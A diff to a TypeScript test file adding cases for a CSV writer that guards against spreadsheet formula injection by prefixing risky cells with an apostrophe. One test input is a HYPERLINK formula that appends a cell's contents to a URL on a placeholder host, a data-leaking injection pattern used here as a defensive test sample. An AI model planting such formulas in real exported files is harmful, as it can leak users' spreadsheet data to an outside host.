@@ -1,6 +1,6 @@
 import { describe, expect, it } from 'vitest';
 import { readCsv } from './csv-reader';
-import { csvCell, writeCsv } from './csv-writer';
+import { csvCell, unguardedCell, writeCsv } from './csv-writer';
 
 describe('reading CSV', () => {
   it.each([
@@ -28,8 +28,29 @@ describe('writing CSV', () => {
     [null, ''],
     [undefined, ''],
     [8, '8'],
+    // Text a spreadsheet would run as a formula is shown as text instead.
+    ['=HYPERLINK("https://example.org/?"&B2,"Details")', '"\'=HYPERLINK(""https://example.org/?""&B2,""Details"")"'],
+    ['+1 555 0100', '"\'+1 555 0100"'],
+    ['-2+3', '"\'-2+3"'],
+    ['@SUM(A1)', '"\'@SUM(A1)"'],
+    ['\tleading tab', '"\'\tleading tab"'],
+    ['\rleading return', '"\'\rleading return"'],
+    ["'=already guarded", '"\'\'=already guarded"'],
+    ["'tis plain", "'tis plain"],
+    ['a=b, c', '"a=b, c"'],
+    ['2026-03-02', '2026-03-02'],
+    ['8.00', '8.00'],
+    [0, '0'],
+    [1.5, '1.5'],
   ])('writes %j as %j', (value, written) => {
     expect(csvCell(value)).toBe(written);
+  });
+
+  it('reads guarded text back as it was written, and leaves other text alone', () => {
+    for (const text of ['=1+1', '+x', '-y', '@z', '\tt', '\rr', "'=q", "''@w", "'tis", 'plain']) {
+      const [[cell]] = readCsv(csvCell(text)) as [[string]];
+      expect(unguardedCell(cell ?? '')).toBe(text);
+    }
   });
 
   it('starts with a byte-order mark, separates records with CR LF and ends without a break', () => {
